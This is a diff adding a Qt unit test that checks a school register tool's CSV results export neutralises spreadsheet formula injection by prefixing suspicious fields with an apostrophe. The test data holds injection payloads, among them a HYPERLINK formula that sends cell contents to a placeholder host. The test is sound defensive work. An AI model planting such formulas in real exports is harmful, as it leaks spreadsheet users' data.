@@ -78,6 +78,7 @@ private slots:
     void testsAndLocks();
     void results();
     void resultsSeparatorAndEmpty();
+    void resultsNeutraliseFormulas();
     void help_data();
     void help();
 
@@ -291,6 +292,30 @@ void TestTeacherVerbs::results()
         QCOMPARE(table.rows[r].fields.size(), expected[r].size());
         for (qsizetype f = 0; f < expected[r].size(); ++f)
             QCOMPARE(table.rows[r].fields[f], expected[r][f]);
+    }
+}
+
+// Fields planted by a student's computer reach the spreadsheet as text.
+void TestTeacherVerbs::resultsNeutraliseFormulas()
+{
+    const QString file = demoRegister();
+    const QString insert = QStringLiteral("INSERT INTO Valutazioni (IdALunno, IdVerifica, Data, "
+                                          "Punteggio, NumComputer, Soluzione) VALUES (?, ?, ?, ?, "
+                                          "?, ?)");
+    const QStringList planted = {
+        "=HYPERLINK(\"http://x/?\"&A2&B2,\"7\")", "+1", "-1", "@SUM(A1)", "\t=1", "\r=1"};
+    for (qsizetype i = 0; i < planted.size(); ++i)
+        execute(file, insert,
+                {101 + int(i), 312, QDate(2008, 3, 5), 50, planted[i],
+                 QStringLiteral("QUANTE ENTITÀ HAI INDIVIDUATO NEL DB? =1+1 - ")});
+    const Run run = registro({"results", file, "312"});
+    QCOMPARE(run.status, 0);
+    const Csv::Table table = Csv::read(run.out);
+    QVERIFY2(table.ok(), qPrintable(table.problem));
+    QCOMPARE(table.rows.size(), 1 + planted.size());
+    for (qsizetype i = 0; i < planted.size(); ++i) {
+        QCOMPARE(table.rows[1 + i].fields[4], u'\'' + planted[i]);
+        QCOMPARE(table.rows[1 + i].fields[5], "'=1+1");
     }
 }
 
